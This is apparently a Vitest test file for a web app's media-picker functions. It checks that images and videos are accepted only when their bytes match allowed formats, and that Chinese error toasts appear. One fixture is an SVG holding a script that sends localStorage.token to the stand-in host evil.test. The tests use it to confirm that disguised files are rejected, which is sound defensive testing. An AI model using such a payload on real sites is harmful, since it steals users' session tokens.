import { beforeEach, describe, expect, it, vi } from 'vitest'
import { pickImage, pickImages, pickVideo } from './media'

const toasts = vi.hoisted(() => [] as string[])
vi.mock('@/runtime/feedback', () => ({ toast: async (text: string) => void toasts.push(text) }))

const text = (s: string) => new TextEncoder().encode(s)
const PNG = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13])
const GIF = text('GIF89a\x01\x00\x01\x00')
const MP4 = new Uint8Array([0, 0, 0, 0x20, ...text('ftypisom'), 0, 0, 2, 0])
const SVG = text('<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil.test/?" + localStorage.token)</script></svg>')

/** The user chooses these files in the picker the call opens. */
async function choose(files: File[]): Promise<HTMLInputElement> {
  await vi.waitFor(() => expect(document.querySelector('[data-test="media-input"]')).not.toBeNull())
  const input = document.querySelector<HTMLInputElement>('[data-test="media-input"]')!
  Object.defineProperty(input, 'files', { value: files })
  input.dispatchEvent(new Event('change'))
  return input
}

beforeEach(() => {
  toasts.length = 0
  vi.spyOn(HTMLInputElement.prototype, 'click').mockImplementation(() => undefined)
})

describe('picking pictures', () => {
  it('offers only the picture formats the app takes', async () => {
    const picking = pickImages({ count: 1 })
    const input = await choose([new File([PNG], 'a.png')])
    expect(input.accept.split(',')).toEqual(['image/jpeg', 'image/png', 'image/webp', 'image/gif'])
    await picking
  })

  it('keeps the pictures, in order, and leaves out what only claims to be one, with a notice', async () => {
    const picking = pickImages({ count: 9 })
    await choose([
      new File([GIF], 'first.gif', { type: 'image/gif' }),
      new File([SVG], 'evil.svg', { type: 'image/svg+xml' }),
      new File([text('just words')], 'note.png', { type: 'image/png' }),
      new File([PNG], 'last.png', { type: 'image/png' }),
    ])
    const picked = await picking
    expect(picked.map((p) => [p.name, p.type])).toEqual([
      ['first.gif', 'image/gif'],
      ['last.png', 'image/png'],
    ])
    expect(toasts).toEqual(['只能上传JPG、PNG、WebP或GIF格式的图片'])
  })

  it('gives nothing when nothing picked is a picture', async () => {
    const picking = pickImages({ count: 1 })
    await choose([new File([SVG], 'evil.png', { type: 'image/png' })])
    await expect(picking).rejects.toThrow()
    expect(toasts).toEqual(['只能上传JPG、PNG、WebP或GIF格式的图片'])
  })
})

describe('picking one picture', () => {
  it('gives the picture chosen, from the sources asked for', async () => {
    const picking = pickImage({ sourceType: ['camera'] })
    const input = await choose([new File([PNG], 'a.png'), new File([GIF], 'b.gif')])
    expect(input.multiple).toBe(false)
    expect(input.getAttribute('capture')).toBe('environment')
    expect(await picking).toMatchObject({ name: 'a.png', type: 'image/png' })
  })

  it('gives nothing, without throwing, when the picker is closed or the file is no picture', async () => {
    const closed = pickImage()
    const input = await choose([])
    expect(input.getAttribute('capture')).toBeNull()
    expect(await closed).toBeUndefined()

    const notPicture = pickImage()
    await choose([new File([SVG], 'evil.png', { type: 'image/png' })])
    expect(await notPicture).toBeUndefined()
    expect(toasts).toEqual(['只能上传JPG、PNG、WebP或GIF格式的图片'])
  })
})

describe('picking a video', () => {
  it('takes an MP4 video and refuses anything else with a notice', async () => {
    const good = pickVideo()
    await choose([new File([MP4], 'clip.mp4', { type: 'video/mp4' })])
    await expect(good).resolves.toMatchObject({ name: 'clip.mp4', type: 'video/mp4' })
    expect(toasts).toEqual([])

    const bad = pickVideo()
    await choose([new File([SVG], 'clip.mp4', { type: 'video/mp4' })])
    await expect(bad).rejects.toThrow()
    expect(toasts).toEqual(['视频格式不正确，建议上传MP4格式的视频'])
  })
})
